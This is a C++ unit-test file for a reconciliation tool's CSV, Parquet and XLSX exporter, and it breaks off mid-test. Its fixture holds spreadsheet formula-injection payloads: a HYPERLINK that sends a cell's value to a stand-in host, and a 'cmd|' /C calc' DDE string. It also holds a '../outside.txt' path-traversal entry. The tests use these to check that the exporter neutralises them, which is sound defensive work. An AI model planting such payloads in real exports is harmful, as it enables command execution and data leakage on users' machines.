#include "export.h"

#include <gtest/gtest.h>
#include <libxml/parser.h>
#include <libxml/tree.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cmath>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <limits>
#include <map>
#include <random>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "command_limits.h"
#include "engine.h"
#include "errors.h"
#include "export_formats.h"
#include "export_slices.h"
#include "formula.h"
#include "i18n.h"
#include "test_support.h"

namespace quorvel::exporter {
namespace {

namespace fs = std::filesystem;

using test::TempDir;

// Binary mode keeps the byte-order mark and the line ends as they are on disk. A file that cannot
// be opened gives an empty text, not an error, so a check that a text is absent should be paired
// with one that the file exists.
std::string read_file(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
}

// The stream is a temporary that closes at the end of the statement, so the content is on disk
// before the next step reads it. The parent folder must exist: a failed open is silent.
void put_file(const fs::path& path, const std::string& text) {
    std::ofstream(path, std::ios::binary) << text;
}

// Every entry of a folder with its content, to show that a failed export changed nothing.
std::map<std::string, std::string> snapshot(const fs::path& dir) {
    // A sorted map makes two snapshots comparable whatever order the folder is listed in. A
    // staging folder left behind would show up as one more key, though the content of subfolders
    // is not compared.
    std::map<std::string, std::string> out;
    for (const auto& entry : fs::directory_iterator(dir))
        out[entry.path().filename().string()] =
            entry.is_regular_file() ? read_file(entry.path()) : "<folder>";
    return out;
}

// Looks at the direct entries alone, by the name prefix that staging folders carry.
bool has_staging_folder(const fs::path& dir) {
    for (const auto& entry : fs::directory_iterator(dir))
        if (entry.path().filename().string().starts_with(".quorvel-")) return true;
    return false;
}

// The first output line of a command.
std::string run_output(const std::string& command) {
    // Gathers all that the command prints to its standard output, not just one line: a sheet's XML
    // or a JSON text comes back whole.
    std::string out;
    FILE* pipe = ::popen(command.c_str(), "r");
    if (!pipe) return out;
    char buffer[4096];
    size_t n;
    while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, n);
    ::pclose(pipe);
    // The command's exit status is dropped, so a script that fails before printing gives an empty
    // text, which then fails in the caller's JSON parse or text search.
    return out;
}

// A small reconciliation's piles: risky texts, amounts, dates and a "=" header.
class Export : public testing::Test {
  protected:
    // Each pile is a table with a view over it. Tests can therefore replace a view to change a
    // pile's content, or drop the table beneath it to make that pile fail when it is read.
    void SetUp() override {
        // The casts in the first row settle the column types for the rows below. The texts under
        // the "=x" header pair a plain negative number, -12.50, which must stay as it is, with
        // formulas that start with "=", "-" or "+".
        con_.exec(
            "CREATE TABLE t_matched AS SELECT * FROM (VALUES "
            "('key', 100, 1::BIGINT, 1::BIGINT, 'A1', '=HYPERLINK(\"http://x.test/?\"&A1,\"y\")', "
            "10.5::DECIMAL(18,4), DATE '2024-01-31'), "
            "('key', 100, 2, 2, 'A2', '-12.50', -12.5, NULL), "
            "('key', 100, 3, 3, 'A3', '-2+3+cmd|'' /C calc''!A0', 0, DATE '2024-02-01'), "
            "('key', 100, 4, 4, 'Zahlungsempfänger', '+SUM(1)', NULL, NULL)) "
            "v(\"Matched by\", \"Match score\", \"Left row\", \"Right row\", \"Left: id\", \"=x\", "
            "\"Left: Amount\", \"Left: Date\")");
        // range(1, 31) gives 1 to 30, five rows more than the report's sample of 25. The amount is
        // i * 1.25, so row 25, the last one shown, holds 31.25.
        con_.exec(
            "CREATE TABLE t_different AS SELECT 'Amount differs' AS \"What differs\", 'key' AS "
            "\"Matched by\", i AS \"Left row\", 'D' || i AS \"Left: id\", "
            "CAST(i * 1.25 AS DECIMAL(18,4)) AS \"Difference (Amount)\" FROM range(1, 31) r(i)");
        con_.exec(
            "CREATE TABLE t_similar AS SELECT '' AS \"What else differs\", 'name' AS \"Matched "
            "by\", 7::BIGINT AS \"Left row\", 'ACME' AS \"Left: name\"");
        // The memo is the text <b>&'x once SQL has undone the doubled quote: markup that must
        // reach the report as plain text.
        con_.exec(
            "CREATE TABLE t_left AS SELECT 5::BIGINT AS \"Row\", 'L5' AS id, '<b>&''x' AS memo");
        con_.exec("CREATE TABLE t_right AS SELECT 9::BIGINT AS \"Row\", 'R9' AS ref");
        for (const char* t : {"matched", "different", "similar", "left", "right"})
            con_.exec(std::string("CREATE VIEW v_") + t + " AS SELECT * FROM t_" + t);
    }

    // The hook is set through a free function and outlives the test that set it. Hooks here
    // capture local variables by reference, so one left in place would touch dead variables in the
    // next export.
    void TearDown() override { detail::set_deadline_hook({}); }

    // Builds a new description on each call, so warnings appended by one export don't leak into
    // the next. `name_pair` adds the similar-names pile along with its counts; `bridge` adds the
    // breakdown of the gap between the totals.
    Results results(bool name_pair = false, bool bridge = true) {
        Results r;
        r.con = &con_;
        r.recipe_name = "Payouts <March>";
        r.recipe = {{"name", r.recipe_name}, {"left_label", "Left"}, {"right_label", "Right"}};
        // Neither side names a prepared table or an unpaired table, so the report has to sample
        // the one-side piles without them.
        r.left = {"Left", "payouts.csv", false, "", ""};
        // The label holds a non-ASCII letter, which summary.json must escape and the report and
        // review.json must keep as UTF-8.
        r.right = {"Zahlungsempfänger", "bank.csv", false, "", ""};
        r.summary = {{"left_rows", 35},
                     {"right_rows", 36},
                     {"matched", 4},
                     {"different", 30},
                     {"similar_names", name_pair ? 1 : 0},
                     {"left_only", 1},
                     {"right_only", 1},
                     {"matched_by_name", name_pair ? 1 : 0},
                     {"left_label", "Left"},
                     {"right_label", "Zahlungsempfänger"}};
        if (bridge) {
            // The figures add up: the totals differ by 1250.50 - 1000.25 = 250.25, and the parts
            // give 200.25 + 100.00 - 50.00 = 250.25, so `check` is zero. The right side's own rows
            // count against the gap.
            r.summary["bridge"] = {{"column", "Amount vs Net"},
                                   {"left_column", "Amount"},
                                   {"right_column", "Net"},
                                   {"left_total", "1250.5000"},
                                   {"right_total", "1000.2500"},
                                   {"differences_on_matched", "200.2500"},
                                   {"left_only_total", "100.0000"},
                                   {"right_only_total", "50.0000"},
                                   {"check", "0.0000"}};
        }
        // The map keeps insertion order, and that is the order in which the piles are written and
        // listed, so similar_names has to be added last.
        r.tables["matched"] = "v_matched";
        r.tables["different"] = "v_different";
        r.tables["left_only"] = "v_left";
        r.tables["right_only"] = "v_right";
        if (name_pair) r.tables["similar_names"] = "v_similar";
        // A fixed review that captures nothing, so it stays valid however long the result is kept.
        // It has two pile findings, one with a pattern and one without, and a note, which gives
        // the report one list item of each kind.
        r.review = [] {
            return Json{
                {"version", 1},
                {"verdict", "Zahlungsempfänger is 250.25 lower than Left in total."},
                {"currency", nullptr},
                {"gap", "250.25"},
                {"findings",
                 Json::array({{{"id", "different"},
                               {"kind", "pile"},
                               {"pile", "different"},
                               {"rows", 30},
                               {"amount", "200.25"},
                               {"title", "30 rows are in both files, but the values differ"},
                               {"patterns", Json::array({{{"id", "constant_difference"},
                                                          {"text", "Looks like a fee."},
                                                          {"hint", "Allow 0.35."}}})}},
                              {{"id", "left_only"},
                               {"kind", "pile"},
                               {"pile", "left_only"},
                               {"rows", 1},
                               {"amount", "100.00"},
                               {"title", "1 row in Left has no match"},
                               {"patterns", Json::array()}}})},
                {"notes", Json::array({{{"id", "split_left"},
                                        {"text", "3 IDs are split."},
                                        {"hint", "Add them up next time."}}})},
                {"remainder", nullptr}};
        };
        return r;
    }

    // The order of these members matters: the connection is built from the database and the output
    // path from the temporary folder. They are destroyed in reverse, so the connection goes before
    // its database.
    Database db_;
    Connection con_{db_};
    TempDir tmp_;
    // The folder is named but not created, so an export into it also has to make it.
    fs::path out_ = tmp_.path() / "results";
};

// Reads the CSV back as text, so that each cell is compared exactly as it was written, with no
// type guessed by the reader.
TEST_F(Export, CsvResultsReadBackWithTheMarkAndNeutralisedFormulas) {
    Results r = results();
    Written written = write_results(r, out_);
    std::vector<std::string> keys;
    // Iteration follows insertion, so this checks the writing order as well as the set of keys:
    // piles first, then summary, review and report.
    for (const auto& [key, path] : written) keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"matched", "different", "left_only", "right_only",
                                              "summary", "review", "report"}));
    const fs::path matched = out_ / "matched.csv";
    EXPECT_EQ(written["matched"], matched);
    EXPECT_EQ(read_file(matched).substr(0, 3), "\xEF\xBB\xBF");

    // With all_varchar even the row numbers are texts. Sorting on them works here because they run
    // from 1 to 4, one digit each.
    Result back = con_.query("SELECT * FROM read_csv(" + lit(matched.string()) +
                             ", all_varchar = true, header = true) ORDER BY \"Left row\"");
    ASSERT_EQ(back.row_count(), 4u);
    ASSERT_EQ(back.column_count(), 8u);
    // The mark is not part of the first header: DuckDB skips it like a spreadsheet does.
    EXPECT_EQ(back.column_name(0), "Matched by");
    // Headers come under the same rule as cells: "=x" gains a leading quote.
    EXPECT_EQ(back.column_name(5), "'=x");
    EXPECT_EQ(back.text(5, 0), "'=HYPERLINK(\"http://x.test/?\"&A1,\"y\")");
    // A text that is a plain negative number is left alone, while the one in the next row, which
    // also starts with a minus but goes on as a formula, gets the quote.
    EXPECT_EQ(back.text(5, 1), "-12.50");
    EXPECT_EQ(back.text(5, 2), "'-2+3+cmd|' /C calc'!A0");
    EXPECT_EQ(back.text(5, 3), "'+SUM(1)");
    // The column is DECIMAL(18,4), so 10.5 is written with all four decimals.
    EXPECT_EQ(back.text(6, 0), "10.5000");
    EXPECT_EQ(back.text(6, 1), "-12.5000");
    EXPECT_EQ(back.text(7, 0), "2024-01-31");
    // A null is written as an empty field, which the reader turns back into a null.
    EXPECT_FALSE(back.text(7, 1).has_value());
    EXPECT_EQ(back.text(4, 3), "Zahlungsempfänger");
    // The CSV writer first copies into a ".part" file and then puts the mark in front; that
    // intermediate file must not reach the results folder.
    for (const auto& entry : fs::directory_iterator(out_))
        EXPECT_FALSE(entry.path().filename().string().ends_with(".part")) << entry.path();
    EXPECT_FALSE(has_staging_folder(out_));
}

// The CSV writer applies the formula rule in SQL; it must agree with the rule in C++ on
// every kind of first character, multi-byte ones included.
TEST_F(Export, CsvNeutralisesExactlyTheTextsTheFormulaRuleNames) {
    // The list covers the risky first characters, minus signs with and without a number behind
    // them, and harmless starts. In "x=1", " =1" and "é=1" the sign is not the first character,
    // and "'=1" already starts with a quote.
    const std::vector<std::string> texts = {
        "=1+1", "+1",  "@SUM(A1)", "\tx", "\rx", "-", "-x", "-12.50", "-.5", "-1,234.00",
        "-1e5", "x=1", " =1",      "é=1", "€",   "😀", "a",  "0",      "'=1"};
    // The number column ties each row of the file back to its place in the list.
    con_.exec("CREATE TABLE risky_texts (n INTEGER, v VARCHAR)");
    for (size_t i = 0; i < texts.size(); ++i)
        con_.exec("INSERT INTO risky_texts VALUES (" + std::to_string(i) + ", " + lit(texts[i]) +
                  ")");
    const fs::path path = tmp_.path() / "risky.csv";
    // Calls the writer directly, without the staging folder around it and without the mark, since
    // the cell texts are all that is compared.
    write_csv(con_, "risky_texts", path, false);
    // The number comes back as text, and as text "10" would sort before "2", so it is cast before
    // sorting.
    Result back = con_.query("SELECT n, v FROM read_csv(" + lit(path.string()) +
                             ", all_varchar = true, header = true) ORDER BY CAST(n AS INTEGER)");
    ASSERT_EQ(back.row_count(), texts.size());
    // The expected value comes from the C++ rule itself and not from a literal, so a change to one
    // side of the pair without the other fails here.
    for (size_t i = 0; i < texts.size(); ++i)
        EXPECT_EQ(back.text(1, i), formula::neutralise(texts[i])) << i;
}

// A pile's order is its view's ORDER BY, also where the reconciliation lets DuckDB drop
// insertion order and the pile is large enough to be copied by many threads: a cheaper
// form of the formula rule in the CSV query once made DuckDB write such a pile's rows in
// whatever order its threads finished.
TEST_F(Export, LargePilesKeepTheirOrderInEveryFormat) {
    con_.exec("SET threads = 8");
    con_.exec("SET preserve_insertion_order = false");
    // Sorting by hash stores the rows in an order unrelated to `i`. The right order in the file
    // can then come from the view's ORDER BY alone, not from how the table happens to lie.
    con_.exec(
        "CREATE TABLE shuffled AS SELECT i, 'text ' || i AS t, CAST(i AS DECIMAL(18,4)) AS a "
        "FROM range(1500000) r(i) ORDER BY hash(i)");
    con_.exec("CREATE VIEW ordered AS SELECT * FROM shuffled ORDER BY i");
    Results r = results();
    // Replaces the whole map, so this one large pile is exported and the fixture's small ones are
    // left out.
    r.tables = {{"matched", "ordered"}};
    r.summary["matched"] = 1500000;
    for (const char* format : {"csv", "parquet"}) {
        SCOPED_TRACE(format);
        // Set again on each turn, because the read-back at the end of the previous turn switched
        // it on.
        con_.exec("SET preserve_insertion_order = false");
        write_results(r, out_, format);
        con_.exec("SET preserve_insertion_order = true");  // to read the file's order back
        // The check numbers the rows as they come from the file. row_number starts at 1 and `i` at
        // 0, hence the minus one: the row holding i = 0 must be numbered 0, and a single misplaced
        // row makes the count differ from zero.
        const std::string file = (out_ / (std::string("matched.") + format)).string();
        const std::string read = std::string(format) == "csv"
                                     ? "read_csv(" + lit(file) + ", header = true)"
                                     : "read_parquet(" + lit(file) + ")";
        // The file's rows in order next to their numbers: every i is its own position.
        EXPECT_EQ(con_.scalar("SELECT count(*) FROM (SELECT i, row_number() OVER () - 1 AS n "
                              "FROM " +
                              read + ") WHERE i <> n"),
                  "0");
    }
}

TEST_F(Export, CsvWithoutTheMarkStartsWithTheFirstHeader) {
    Results r = results();
    // The format and the inputs are spelled out because the switch for the mark is the last
    // parameter.
    write_results(r, out_, "csv", std::nullopt, false);
    EXPECT_TRUE(read_file(out_ / "matched.csv").starts_with("Matched by,"));
    // Headers without special characters are written unquoted, and the line ends with a bare line
    // feed.
    EXPECT_TRUE(read_file(out_ / "left_only.csv").starts_with("Row,id,memo\n"));
}

TEST_F(Export, ParquetKeepsTheColumnTypes) {
    Results r = results();
    write_results(r, out_, "parquet");
    // DESCRIBE gives one row per column, with the name first and the type second, so it shows the
    // types stored in the file.
    Result types = con_.query("DESCRIBE SELECT * FROM read_parquet(" +
                              lit((out_ / "matched.parquet").string()) + ")");
    std::map<std::string, std::string> by_name;
    for (idx_t i = 0; i < types.row_count(); ++i) by_name[*types.text(0, i)] = *types.text(1, i);
    EXPECT_EQ(by_name["Left: Amount"], "DECIMAL(18,4)");
    EXPECT_EQ(by_name["Left: Date"], "DATE");
    EXPECT_EQ(by_name["Left row"], "BIGINT");
    // Parquet is not opened by spreadsheets, so values and headers are kept as they are.
    EXPECT_EQ(by_name.count("=x"), 1u);
    // The same cell is "'+SUM(1)" in the CSV; here the value must come back without the quote.
    EXPECT_EQ(con_.scalar("SELECT \"=x\" FROM read_parquet(" +
                          lit((out_ / "matched.parquet").string()) + ") WHERE \"Left row\" = 4"),
              "+SUM(1)");
    EXPECT_FALSE(fs::exists(out_ / "matched.csv"));
}

// openpyxl reads the sheet independently: each cell's value and its type.
const char* XLSX_DUMP = R"py(
import json, sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
print(json.dumps([[[c.value, c.data_type] for c in row] for row in ws.iter_rows()], default=str))
)py";

// Gives the first sheet as rows of [value, type] pairs, so sheet[1][5] is the sixth cell of the
// first data row, below the header in sheet[0]. Dates, which JSON lacks, arrive as texts.
Json read_xlsx(const TempDir& tmp, const fs::path& xlsx) {
    const fs::path script = tmp.path() / "dump.py";
    put_file(script, XLSX_DUMP);
    // The paths go into the command unquoted, so they must hold no spaces. The parse below throws
    // when the interpreter or openpyxl is missing, because nothing is printed then.
    std::string out = run_output("/usr/bin/python3 " + script.string() + " " + xlsx.string());
    return Json::parse(out);
}

// Text cells as the sheet's XML holds them: escaped where XML needs it, and marked to keep
// white space at either end, as the workbook library writes them.
TEST_F(Export, XlsxTextCellsKeepEdgeSpacesAndEscapeMarkup) {
    // One text per rule: a space at the start, one at the end, all five markup characters, a plain
    // word, a space in the middle, which needs no marking, and a non-ASCII letter.
    con_.exec("CREATE TABLE texts (t VARCHAR)");
    con_.exec("INSERT INTO texts VALUES (' lead'), ('trail '), (" + lit("a & b <c> \"d\" 'e'") +
              "), ('plain'), ('in side'), ('ü')");
    Results r = results();
    r.tables = {{"matched", "texts"}};
    r.summary["matched"] = 6;
    write_results(r, out_, "xlsx");
    // The sheet is taken raw from the zip archive. A workbook reader would undo the escaping and
    // hide the space attribute, the two things under test.
    const fs::path script = tmp_.path() / "sheet.py";
    put_file(script,
             "import sys, zipfile\n"
             "print(zipfile.ZipFile(sys.argv[1]).read('xl/worksheets/sheet1.xml').decode())\n");
    const std::string xml =
        run_output("/usr/bin/python3 " + script.string() + " " + (out_ / "matched.xlsx").string());
    // The header fills A1, so the first text sits in A2. In A4 the ampersand and angle brackets
    // are escaped while both kinds of quote stay as they are, since the text is element content
    // and not an attribute.
    for (const char* cell :
         {"<c r=\"A2\" t=\"inlineStr\"><is><t xml:space=\"preserve\"> lead</t></is></c>",
          "<c r=\"A3\" t=\"inlineStr\"><is><t xml:space=\"preserve\">trail </t></is></c>",
          "<c r=\"A4\" t=\"inlineStr\"><is><t>a &amp; b &lt;c&gt; \"d\" 'e'</t></is></c>",
          "<c r=\"A5\" t=\"inlineStr\"><is><t>plain</t></is></c>",
          "<c r=\"A6\" t=\"inlineStr\"><is><t>in side</t></is></c>",
          "<c r=\"A7\" t=\"inlineStr\"><is><t>ü</t></is></c>"})
        EXPECT_NE(xml.find(cell), std::string::npos) << cell << "\n" << xml;
}

// A sheet holds each number as printf's "%.16G" writes it, which the workbook library
// used before the engine formatted numbers itself; the two must agree on every kind of
// double, and on many at random.
TEST(XlsxNumbers, AreWrittenAsPrintfWritesThem) {
    // The list sits on the edges of the format. With 16 digits, 1e15 is written out and 1e16
    // becomes 1E+16; 1e-4 is 0.0001 and 1e-5 becomes 1E-05. 0.30000000000000004 rounds to 0.3, and
    // negative zero keeps its sign.
    std::vector<double> values = {0.0,
                                  -0.0,
                                  1.0,
                                  -1.0,
                                  100.0,
                                  0.1,
                                  0.5,
                                  -12.5,
                                  817.77,
                                  2295.72,
                                  1e15,
                                  1e16,
                                  1e17,
                                  123456789012345678.0,
                                  1e-4,
                                  1e-5,
                                  1.5e-300,
                                  1e300,
                                  -9999999999999998.0,
                                  0.30000000000000004,
                                  46083.0,
                                  5e-324,
                                  1.7976931348623157e308,
                                  1234567.8912345678,
                                  99999999999999.99};
    // The fixed seed makes a failing value come back on the next run.
    std::mt19937_64 random(20240101);
    for (int i = 0; i < 20000; ++i) {
        // Random bits taken as a double spread over the whole range of exponents, which random
        // decimal numbers would hardly reach. The copy by memcpy is the defined way to reinterpret
        // them.
        uint64_t bits = random();
        double v;
        std::memcpy(&v, &bits, sizeof v);
        // Infinities and NaN are left out, as the comparison is about finite numbers. The amounts
        // added next run from -100,000,000 to just below 100,000,000 in steps of 0.0001.
        if (std::isfinite(v)) values.push_back(v);
        // Amounts as piles hold them: four decimals at most.
        values.push_back(
            static_cast<double>(static_cast<int64_t>(random() % 2000000000000) - 1000000000000) /
            10000.0);
    }
    for (double v : values) {
        char expected[64];
        std::snprintf(expected, sizeof expected, "%.16G", v);
        // The returned view points into this buffer, so it must be compared before the buffer goes
        // out of scope.
        char out[NUMBER_TEXT_MAX];
        EXPECT_EQ(number_text(v, out), std::string_view(expected)) << v;
    }
}

TEST_F(Export, XlsxHoldsRiskyTextsAsStringCellsAndNumbersAsNumbers) {
    Results r = results();
    write_results(r, out_, "xlsx");
    Json sheet = read_xlsx(tmp_, out_ / "matched.xlsx");
    // Four data rows and the header.
    ASSERT_EQ(sheet.size(), 5u);
    // Type "s" marks a string cell, which a spreadsheet shows without computing it. That is why
    // neither header nor texts carry the leading quote the CSV needs.
    EXPECT_EQ(sheet[0][5], Json::array({"=x", "s"}));
    EXPECT_EQ(sheet[1][5], Json::array({"=HYPERLINK(\"http://x.test/?\"&A1,\"y\")", "s"}));
    EXPECT_EQ(sheet[2][5], Json::array({"-12.50", "s"}));
    EXPECT_EQ(sheet[4][5], Json::array({"+SUM(1)", "s"}));
    EXPECT_EQ(sheet[1][6], Json::array({10.5, "n"}));
    EXPECT_EQ(sheet[2][6], Json::array({-12.5, "n"}));
    EXPECT_EQ(sheet[1][2], Json::array({1, "n"}));
    // The cell is a real date; the midnight time comes from openpyxl's date-time value turned into
    // text by the dump script.
    EXPECT_EQ(sheet[1][7], Json::array({"2024-01-31 00:00:00", "d"}));
    // For the null the value alone is checked, not the type an empty cell reports.
    EXPECT_EQ(sheet[2][7][0], nullptr);
    EXPECT_EQ(sheet[4][4], Json::array({"Zahlungsempfänger", "s"}));
    Json summary = Json::parse(read_file(out_ / "summary.json"));
    EXPECT_EQ(summary["files"]["matched"], "matched.xlsx");
    EXPECT_EQ(summary["warnings"], Json::array());
}

// The limit counts characters, not bytes: 40,000 "é" take 80,000 bytes, and 32,767 of them must
// survive. The second row holds exactly 32,767 characters and must stay whole.
TEST_F(Export, XlsxCutsOverlongCellsDropsControlCharactersAndSaysSo) {
    con_.exec(
        "CREATE OR REPLACE VIEW v_right AS SELECT 9::BIGINT AS \"Row\", repeat('é', 40000) "
        "AS long_text, 'a' || chr(1) || 'b' || chr(11) || 'c' || chr(9) || 'd' || chr(65535) || "
        "'e' || "
        "chr(65534) || chr(65533) AS ctl "
        "UNION ALL SELECT 10, repeat('x', 32767), NULL");
    Results r = results();
    // The view now has two rows, so the count is kept in step with it.
    r.summary["right_only"] = 2;
    write_results(r, out_, "xlsx");
    Json sheet = read_xlsx(tmp_, out_ / "right_only.xlsx");
    ASSERT_EQ(sheet.size(), 3u);
    // Built by repeating the two-byte letter, so a cut made in bytes, or through the middle of a
    // letter, would not match.
    std::string cut;
    for (int i = 0; i < 32767; ++i) cut += "é";
    EXPECT_EQ(sheet[1][1][0].get<std::string>(), cut);
    EXPECT_EQ(sheet[2][1][0].get<std::string>().size(), 32767u);
    // U+FFFE and U+FFFF are valid UTF-8 but not XML; U+FFFD is both.
    EXPECT_EQ(sheet[1][2][0], "abc\tde\uFFFD");
    // One warning for the pile, counting the one cell that was cut; dropping the control
    // characters raises none.
    ASSERT_EQ(r.warnings.size(), 1u);
    EXPECT_EQ(r.warnings[0],
              "1 cell(s) in 'right_only' were longer than Excel allows (32,767 characters) and "
              "were cut; the CSV or Parquet format keeps them whole.");
    // The cut is known only after the piles are written, so this also shows that the summary and
    // the report are written after them and pick up the new warning.
    Json summary = Json::parse(read_file(out_ / "summary.json"));
    EXPECT_EQ(summary["warnings"], Json::array({r.warnings[0]}));
    EXPECT_NE(read_file(out_ / "report.html").find("were cut"), std::string::npos);
}

// What a spreadsheet shows for each text cell of the sheet: "_x" with four hexadecimal
// digits and "_" stands for the character of that code, as the format defines it.
const char* XLSX_SHOWN_TEXTS = R"py(
import json, re, sys, zipfile
import xml.etree.ElementTree as ET
ns = {"m": "http://schemas.openxmlformats.org/spreadsheetml/2006/main"}
root = ET.fromstring(zipfile.ZipFile(sys.argv[1]).read("xl/worksheets/sheet1.xml"))
shown = lambda t: re.sub(r"_x([0-9A-Fa-f]{4})_", lambda m: chr(int(m.group(1), 16)), t)
print(json.dumps([shown("".join(t.text or "" for t in c.iter("{%s}t" % ns["m"])))
                  for c in root.iter("{%s}c" % ns["m"]) if c.get("t") == "inlineStr"]))
)py";

TEST_F(Export, XlsxTextsThatLookLikeEscapesReadBackAsWritten) {
    // Stored as it stands, "_x0041_" would be shown as "A", so its first underscore has to be
    // written as "_x005F_". The list adds overlapping forms and near misses: too few digits, a
    // letter that is no hexadecimal digit, a capital X and a misplaced underscore.
    const std::vector<std::string> texts = {"_x0041_",       "a_x005F_b", "_x00e9_ ok", "__x0041__",
                                            "_x005F_x0041_", "_x12",      "_x004G_",    "_X0041_",
                                            "x_0041_",       "plain_text"};
    std::string rows;
    for (size_t i = 0; i < texts.size(); ++i) {
        // The header has the form of an escape as well, so header cells are tested along with the
        // data.
        rows += (rows.empty() ? "SELECT " : " UNION ALL SELECT ") + std::to_string(i + 1) +
                "::BIGINT AS \"Row\", " + lit(texts[i]) + " AS \"_x0052_ef\"";
    }
    con_.exec("CREATE OR REPLACE VIEW v_right AS " + rows);
    Results r = results();
    r.summary["right_only"] = static_cast<int64_t>(texts.size());
    write_results(r, out_, "xlsx");
    const fs::path script = tmp_.path() / "shown.py";
    put_file(script, XLSX_SHOWN_TEXTS);
    const Json shown = Json::parse(run_output("/usr/bin/python3 " + script.string() + " " +
                                              (out_ / "right_only.xlsx").string()));
    // The dump keeps inline strings alone, so the numbers under "Row" do not appear and the two
    // headers are followed directly by the texts.
    std::vector<std::string> expected = {"Row", "_x0052_ef"};
    expected.insert(expected.end(), texts.begin(), texts.end());
    EXPECT_EQ(shown, Json(expected));
}

TEST_F(Export, APileTooLongForExcelIsWrittenAsCsv) {
    // The decision follows the pile's count in the summary.
    const struct {
        // A sheet has 1,048,576 rows and the header takes one, so 1,048,575 data rows still fit
        // and one more does not. The view itself keeps its 30 rows; just the count in the summary
        // changes, which spares the test a huge pile.
        int64_t rows;
        const char* file;
        bool warned;
    } cases[] = {{1048575, "different.xlsx", false}, {1048576, "different.csv", true}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.rows);
        // A new folder per case, so the file of the first case cannot satisfy the check of the
        // second.
        TempDir dir;
        Results r = results();
        r.summary["different"] = c.rows;
        Written written = write_results(r, dir.path(), "xlsx");
        EXPECT_EQ(written["different"], dir.path() / c.file);
        EXPECT_TRUE(fs::exists(dir.path() / c.file));
        // The fallback concerns the one pile; the others stay in the format asked for.
        EXPECT_EQ(written["matched"], dir.path() / "matched.xlsx");
        if (c.warned) {
            ASSERT_EQ(r.warnings.size(), 1u);
            EXPECT_EQ(r.warnings[0],
                      "'different' has 1,048,576 rows — too many for Excel, written as CSV "
                      "instead.");
            // The CSV written instead follows the default for the mark, as if CSV had been asked
            // for.
            EXPECT_EQ(read_file(dir.path() / c.file).substr(0, 3), "\xEF\xBB\xBF");
        } else {
            EXPECT_TRUE(r.warnings.empty());
        }
    }
}

TEST_F(Export, SummaryJsonHasItsKeysInOrderAndEscapesNonAscii) {
    // With the name pair, so that the file list below covers all five piles.
    Results r = results(true);
    r.warnings = {"Spalte „Betrag“ ist leer"};
    const fs::path left = tmp_.path() / "in" / "payouts.csv";
    fs::create_directories(left.parent_path());
    put_file(left, "id\n1\n");
    fs::path cwd = fs::current_path();
    // One input is given as a relative path, and it is resolved against the working folder of the
    // process. That folder is put back right after the export, before the checks.
    fs::current_path(tmp_.path());
    write_results(r, out_, "csv", Inputs{fs::path("in/payouts.csv"), tmp_.path() / "bank.csv"});
    fs::current_path(cwd);

    const std::string text = read_file(out_ / "summary.json");
    // The letter ä is U+00E4 and appears as a six-character escape; the loop below then shows that
    // no byte of the file is outside ASCII.
    EXPECT_NE(text.find("\"right_label\": \"Zahlungsempf\\u00e4nger\""), std::string::npos);
    for (unsigned char c : text) ASSERT_LT(c, 0x80) << "summary.json holds a non-ASCII byte";
    EXPECT_NE(text.find("\n  \"recipe\": {"), std::string::npos) << "two-space indentation";
    Json doc = Json::parse(text);
    std::vector<std::string> keys;
    for (const auto& [key, value] : doc.items()) keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"recipe", "summary", "warnings", "files", "inputs"}));
    EXPECT_EQ(doc["summary"]["bridge"]["left_total"], "1250.5000");
    EXPECT_EQ(doc["warnings"], Json::array({"Spalte „Betrag“ ist leer"}));
    // Compared as a text so that the order counts too. The summary lists itself and the review,
    // while report.html does not appear.
    EXPECT_EQ(doc["files"].dump(),
              R"({"matched":"matched.csv","different":"different.csv","left_only":"left_only.csv",)"
              R"("right_only":"right_only.csv","similar_names":"similar_names.csv",)"
              R"("summary":"summary.json","review":"review.json"})");
    // The relative path has become an absolute one. The right-hand file was never created, so
    // writing its path does not depend on the file being there.
    EXPECT_EQ(doc["inputs"]["left"], (tmp_.path() / "in/payouts.csv").string());
    EXPECT_EQ(doc["inputs"]["right"], (tmp_.path() / "bank.csv").string());

    const std::string review = read_file(out_ / "review.json");
    // Unlike summary.json, review.json keeps non-ASCII letters as they are.
    EXPECT_NE(review.find("\"verdict\": \"Zahlungsempfänger is"), std::string::npos);
    EXPECT_EQ(Json::parse(review)["findings"][0]["amount"], "200.25");
}

TEST_F(Export, WithoutInputsTheSummaryHasNoInputsKey) {
    Results r = results();
    write_results(r, out_);
    EXPECT_FALSE(Json::parse(read_file(out_ / "summary.json")).contains("inputs"));
}

TEST_F(Export, FilesAnEarlierRunListedAndThisOneDoesNotWriteAreRemoved) {
    // The name pair gives the first run a pile that the second run will not have.
    Results first = results(true);
    write_results(first, out_, "xlsx");
    put_file(out_ / "notes.txt", "mine");
    // It bears the name of a result, but the XLSX run did not list it. The second run writes a
    // file of that name itself, so it is replaced and not merely kept.
    put_file(out_ / "different.csv", "a file the engine never listed");
    ASSERT_TRUE(fs::exists(out_ / "similar_names.xlsx"));

    Results second = results(false);
    write_results(second, out_, "csv");
    // Two ways for a listed file to become stale: its pile no longer exists, or, as with
    // matched.xlsx, the pile is now written in another format.
    EXPECT_FALSE(fs::exists(out_ / "similar_names.xlsx"));
    EXPECT_FALSE(fs::exists(out_ / "similar_names.csv"));
    EXPECT_FALSE(fs::exists(out_ / "matched.xlsx"));
    EXPECT_TRUE(fs::exists(out_ / "matched.csv"));
    EXPECT_EQ(read_file(out_ / "notes.txt"), "mine");
    EXPECT_NE(read_file(out_ / "different.csv"), "a file the engine never listed");
}

TEST_F(Export, AnEarlierSummaryNamesOnlyResultFilesThatMayBeRemoved) {
    // The summary is made up by hand. It names a file that is no result, a path that leads out of
    // the folder, a number in place of a name, and a true result name; just the last of these may
    // lead to a deletion.
    fs::create_directories(out_);
    put_file(out_ / "keep.txt", "mine");
    put_file(out_ / "matched.parquet", "old");
    put_file(
        out_ / "summary.json",
        R"({"files": {"a": "keep.txt", "b": "../outside.txt", "c": 3, "d": "matched.parquet"}})");
    put_file(tmp_.path() / "outside.txt", "mine too");
    Results r = results();
    write_results(r, out_);
